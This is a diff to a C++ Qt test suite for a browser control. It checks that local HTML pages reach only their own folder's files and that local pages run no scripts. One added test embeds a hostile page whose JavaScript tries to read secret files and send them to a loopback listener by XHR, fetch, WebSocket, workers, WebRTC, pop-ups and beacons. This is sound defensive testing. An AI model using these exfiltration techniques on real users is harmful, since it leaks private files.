@@ -18,6 +18,7 @@
 #include <QTimer>
 #include <QWebEngineHistory>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 
 #include <gtest/gtest.h>
@@ -45,6 +46,37 @@ QString pageText(TWebBrowser& browser)
     if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
         ADD_FAILURE() << "the page gave no text";
     return text;
+}
+
+// A script in the program's own world: it runs also where the page's scripts may not.
+QVariant evaluate(TWebBrowser& browser, const QString& script)
+{
+    QVariant value;
+    bool done = false;
+    browser.WebView()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
+                                             [&](const QVariant& result) {
+                                                 value = result;
+                                                 done = true;
+                                             });
+    if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
+        ADD_FAILURE() << "the page gave no answer";
+    return value;
+}
+
+// The middle of the element with the given id, in the view's coordinates.
+QPoint centreOf(TWebBrowser& browser, const char* id)
+{
+    const QVariantList xy =
+        evaluate(browser, QStringLiteral("(function(){var r=document.getElementById('%1').getBoundingClientRect();"
+                                         "return [r.left + r.width / 2, r.top + r.height / 2];})()")
+                              .arg(QLatin1String(id)))
+            .toList();
+    if (xy.size() != 2)
+    {
+        ADD_FAILURE() << "no element " << id;
+        return {};
+    }
+    return QPoint(xy.at(0).toInt(), xy.at(1).toInt());
 }
 
 QString clipboardText()
@@ -282,23 +314,10 @@ TEST_F(WebBrowserControl, ZoomIsAppliedClampedAndKeptOverLoads)
 TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
 {
     open(fixture("page1.html"));
-    QVariant centre;
-    bool done = false;
-    browser->WebView()->page()->runJavaScript(
-        QStringLiteral("(function(){var r=document.getElementById('blank').getBoundingClientRect();"
-                       "return [r.left + r.width / 2, r.top + r.height / 2];})()"),
-        [&](const QVariant& result) {
-            centre = result;
-            done = true;
-        });
-    ASSERT_TRUE(QTest::qWaitFor([&] { return done; }, kBoundMs));
-    const QVariantList xy = centre.toList();
-    ASSERT_EQ(xy.size(), 2);
-
+    const QPoint link = centreOf(*browser, "blank");
     QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
     QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
-    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {},
-                      QPoint(xy.at(0).toInt(), xy.at(1).toInt()));
+    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, link);
     ASSERT_TRUE(complete.wait(kBoundMs));
     const QUrl page2 = QUrl::fromLocalFile(fixture("page2.html"));
     ASSERT_EQ(newWindow.count(), 1);
@@ -306,79 +325,195 @@ TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
     EXPECT_EQ(browser->LocationURL(), page2.toString());
 }
 
-// --- Untrusted pages: a local page's script can neither read other local files nor open a
-// window by itself, so it has nothing to carry out and no way to carry it. A listener on
-// the loopback address stands where the data would be sent.
+// --- Untrusted pages. A page from a file shows the images, style sheets and fonts of its
+// own folder (and below) and reaches nothing else; a listener on the loopback address
+// stands where a hostile page would send what it found.
 
-TEST_F(WebBrowserControl, LocalPageScriptsCannotReadLocalFilesOrOpenWindows)
+QString writeFile(const QString& path, const QByteArray& bytes)
+{
+    QDir().mkpath(QFileInfo(path).absolutePath());
+    QFile file(path);
+    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
+        ADD_FAILURE() << "cannot write " << path.toStdString();
+    return path;
+}
+
+QByteArray fileBytes(const QString& path)
+{
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+}
+
+TEST_F(WebBrowserControl, LocalPageShowsImagesStylesAndFontsOfItsOwnFolderOnly)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QByteArray png = fileBytes(QStringLiteral(BW_FIXTURES "/web/emblem.png"));
+    ASSERT_FALSE(png.isEmpty());
+    const QByteArray font = fileBytes(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"));
+    ASSERT_FALSE(font.isEmpty());
+    writeFile(dir.filePath(QStringLiteral("outside.png")), png);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/emblem.png")), png);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/fonts/own.ttf")), font);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/style.css")),
+              ".styled { color: rgb(1, 2, 3); }\n"
+              "@font-face { font-family: OwnFont; src: url(fonts/own.ttf); }\n"
+              ".font { font-family: OwnFont; }\n");
+    const QString page = writeFile(dir.filePath(QStringLiteral("issue/issue.html")), R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>issue</title>
+<link rel="stylesheet" href="issue_files/style.css"></head><body>
+<p class="styled">Стиль из папки страницы</p><p class="font">Шрифт из папки страницы</p>
+<img id="own" src="issue_files/emblem.png"><img id="outside" src="../outside.png">
+</body></html>
+)");
+    open(page);
+
+    // [own picture's width, picture from the folder above, colour, font state]
+    const QString probe = QStringLiteral(
+        "(function(){var state='none';document.fonts.forEach(function(f){"
+        "if (f.family.indexOf('OwnFont') >= 0) state = f.status;});"
+        "return [document.getElementById('own').naturalWidth,"
+        "document.getElementById('outside').naturalWidth,"
+        "getComputedStyle(document.querySelector('.styled')).color, state];})()");
+    QVariantList shown;
+    const bool settled = QTest::qWaitFor(
+        [&] {
+            shown = evaluate(*browser, probe).toList();
+            return shown.size() == 4 && shown.at(0).toInt() > 0 && shown.at(3).toString() != QLatin1String("loading") &&
+                   shown.at(3).toString() != QLatin1String("unloaded");
+        },
+        kBoundMs);
+    ASSERT_TRUE(settled) << QVariant(shown).toStringList().join(QLatin1Char(' ')).toStdString();
+    EXPECT_EQ(shown.at(0).toInt(), 40);
+    EXPECT_EQ(shown.at(1).toInt(), 0) << "a picture of another folder was shown";
+    EXPECT_EQ(shown.at(2).toString(), QStringLiteral("rgb(1, 2, 3)"));
+    EXPECT_EQ(shown.at(3).toString(), QStringLiteral("loaded"));
+}
+
+// Word and RTF documents: LibreOffice writes their pictures beside the converted page.
+TEST_F(WebBrowserControl, ConvertedDocumentsShowTheirPictures)
+{
+    for (const char* name : {"picture.rtf", "picture.doc"})
+    {
+        SCOPED_TRACE(name);
+        open(fixture(name));
+        ASSERT_TRUE(pageText(*browser).contains(QStringLiteral("Формула 1")));
+        const auto width = [&] {
+            return evaluate(*browser, QStringLiteral("document.images.length ? document.images[0].naturalWidth : -1"))
+                .toInt();
+        };
+        EXPECT_TRUE(QTest::qWaitFor([&] { return width() > 0; }, kBoundMs)) << width();
+    }
+}
+
+// Every road out of a hostile page: script reads of its own folder and of other files,
+// frames, a socket from the page and from a worker, a peer connection, windows opened on
+// load, on a timer or from a click on plain text, a refresh, a prefetch, remote pictures
+// and styles, a ping. The operator then clicks a link that opens a new window: it loads in
+// the same tab and is the only thing the listener ever hears.
+TEST_F(WebBrowserControl, HostileLocalPageReachesNothingButTheLinkTheOperatorClicks)
 {
     bw::test::LocalListener sink;
     ASSERT_TRUE(sink.IsListening());
     QTemporaryDir dir;
     ASSERT_TRUE(dir.isValid());
-    QFile secret(dir.filePath(QStringLiteral("secret.txt")));
-    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
-    secret.write("TOPSECRET-4711\n");
-    secret.close();
-
-    // Each way of reading reports "blocked" or what it read; whatever is read is sent to
-    // the listener, as a hostile page would.
+    const QString ownSecret = writeFile(dir.filePath(QStringLiteral("page/secret.txt")), "TOPSECRET-OWN\n");
+    const QString otherSecret = writeFile(dir.filePath(QStringLiteral("other/secret.txt")), "TOPSECRET-OTHER\n");
     const QString html = QStringLiteral(R"(<!DOCTYPE html>
-<html><head><meta charset="utf-8"><title>hostile</title></head><body>
-<p>Страница с чужим сценарием</p>
-<pre id="out"></pre>
+<html><head><meta charset="utf-8"><title>hostile</title>
+<meta http-equiv="refresh" content="0;url=%1refresh">
+<link rel="prefetch" href="%1prefetch"><link rel="stylesheet" href="%1style.css">
+</head><body>
+<p id="text" style="font-size: 40px">Обычный текст абзаца, который оператор выделяет мышью.</p>
+<img src="%1image.png">
+<iframe id="own" src="secret.txt"></iframe><iframe id="other" src="%3"></iframe>
+<p><a id="link" href="%1clicked" target="_blank" ping="%1ping">Ссылка в новом окне</a></p>
 <script>
-var sink = '%1';
-var secret = '%2';
-var out = document.getElementById('out');
-var pending = 3;
-function report(way, text) {
-  out.textContent += way + ':' + (text === null ? 'blocked' : 'read ' + text) + '\n';
-  if (text !== null) {
-    window.open(sink + 'leak-open?' + way + '=' + encodeURIComponent(text));
-    new Image().src = sink + 'leak-image?' + way + '=' + encodeURIComponent(text);
-  }
-  if (--pending === 0) document.title = 'done';
-}
-var opened = window.open(sink + 'open');
-out.textContent += 'open:' + (opened ? 'opened' : 'blocked') + '\n';
-try {
+document.title = 'scripts ran';
+var sink = '%1', files = ['secret.txt', '%3', '%2'];
+function send(way, text) { new Image().src = sink + 'leak?' + way + '=' + encodeURIComponent(text); }
+files.forEach(function(f) {
   var xhr = new XMLHttpRequest();
-  xhr.open('GET', secret);
-  xhr.onload = function() { report('xhr', xhr.responseText); };
-  xhr.onerror = function() { report('xhr', null); };
-  xhr.send();
-} catch (e) { report('xhr', null); }
-fetch(secret).then(function(r) { return r.text(); })
-             .then(function(t) { report('fetch', t); }, function() { report('fetch', null); });
-var frame = document.createElement('iframe');
-frame.onload = function() {
-  var text = null;
-  try { text = frame.contentDocument.body.innerText; } catch (e) {}
-  report('iframe', text);
-};
-frame.src = secret;
-document.body.appendChild(frame);
+  xhr.onload = function() { send('xhr', xhr.responseText); };
+  try { xhr.open('GET', f); xhr.send(); } catch (e) {}
+  fetch(f).then(function(r) { return r.text(); }).then(function(t) { send('fetch', t); }, function() {});
+});
+try { new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=page'); } catch (e) {}
+try {
+  new Worker(URL.createObjectURL(new Blob(["new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=worker');"
+    + "fetch('%1worker-fetch');"])));
+} catch (e) {}
+try {
+  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%4'},
+    {urls: 'turn:127.0.0.1:%4?transport=tcp', username: 'u', credential: 'c'},
+    {urls: 'turn:127.0.0.1:%4?transport=udp', username: 'u', credential: 'c'}]});
+  pc.createDataChannel('d');
+  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); });
+} catch (e) {}
+window.open(sink + 'open-on-load');
+setTimeout(function() { window.open(sink + 'open-on-timer'); }, 100);
+document.getElementById('text').addEventListener('click', function() {
+  window.open(sink + 'open-on-click?d=' + encodeURIComponent(document.body.innerText));
+  location.href = sink + 'moved-on-click';
+});
 </script></body></html>
 )")
-                             .arg(sink.Url(), QUrl::fromLocalFile(secret.fileName()).toString());
-    QFile page(dir.filePath(QStringLiteral("hostile.html")));
-    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
-    page.write(html.toUtf8());
-    page.close();
+                             .arg(sink.Url(), QUrl::fromLocalFile(ownSecret).toString(),
+                                  QUrl::fromLocalFile(otherSecret).toString())
+                             .arg(sink.Port());
+    const QString page = writeFile(dir.filePath(QStringLiteral("page/hostile.html")), html.toUtf8());
 
     QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
-    open(page.fileName());
-    ASSERT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("done"); }, kBoundMs))
-        << pageText(*browser).toStdString();
+    open(page);
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "hostile");
+    // The frames show nothing of either file.
+    const QString frames = evaluate(*browser, QStringLiteral("(function(){var t='';"
+                                                             "['own','other'].forEach(function(id){"
+                                                             "try{t+=document.getElementById(id).contentDocument"
+                                                             ".body.innerText;}catch(e){}});return t;})()"))
+                               .toString();
+    EXPECT_FALSE(frames.contains(QLatin1String("TOPSECRET"))) << frames.toStdString();
 
-    const QString results = pageText(*browser);
-    for (const char* line : {"open:blocked", "xhr:blocked", "fetch:blocked", "iframe:blocked"})
-        EXPECT_TRUE(results.contains(QLatin1String(line))) << line << "\n" << results.toStdString();
-    EXPECT_FALSE(results.contains(QLatin1String("TOPSECRET"))) << results.toStdString();
-    EXPECT_EQ(sink.Requests(), QStringList());
-    EXPECT_TRUE(newWindow.isEmpty());
-    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page.fileName()).toString());
+    // A click on the plain text, as the operator makes when selecting.
+    QWidget* input = browser->WebView()->focusProxy();
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "text"));
+
+    // The operator's own click on the link: heard by the listener, loaded in this control.
+    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "link"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !sink.Requests().isEmpty() && !complete.isEmpty(); }, kBoundMs));
+    EXPECT_EQ(sink.Requests(), QStringList{QStringLiteral("GET /clicked HTTP/1.1")});
+    EXPECT_EQ(sink.Datagrams(), 0);
+    ASSERT_EQ(newWindow.count(), 1);
+    EXPECT_EQ(newWindow.at(0).at(0).toUrl(), QUrl(sink.Url(QStringLiteral("clicked"))));
+    EXPECT_EQ(browser->LocationURL(), sink.Url(QStringLiteral("clicked")));
+}
+
+// Web pages keep their scripts; the same control going back to a page from a file runs
+// that page's scripts no more than the first time.
+TEST_F(WebBrowserControl, ScriptsRunOnWebPagesOnly)
+{
+    const QByteArray body = "<!DOCTYPE html><title>web</title><script>document.title = 'web scripts ran';</script>";
+    bw::test::LocalListener web("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
+                                QByteArray::number(body.size()) + "\r\n\r\n" + body);
+    ASSERT_TRUE(web.IsListening());
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString page = writeFile(dir.filePath(QStringLiteral("local.html")),
+                                   "<!DOCTYPE html><title>local</title><script>document.title = 'local scripts ran';"
+                                   "</script><p>Страница из файла</p>");
+    open(page);
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
+    open(web.Url(QStringLiteral("page")));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("web scripts ran"); },
+                                kBoundMs))
+        << browser->WebView()->title().toStdString();
+
+    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
+    browser->GoBack();
+    ASSERT_TRUE(complete.wait(kBoundMs));
+    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page).toString());
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
 }
 
 // --- Documents that cannot be shown: a message page naming the file, never a hang.
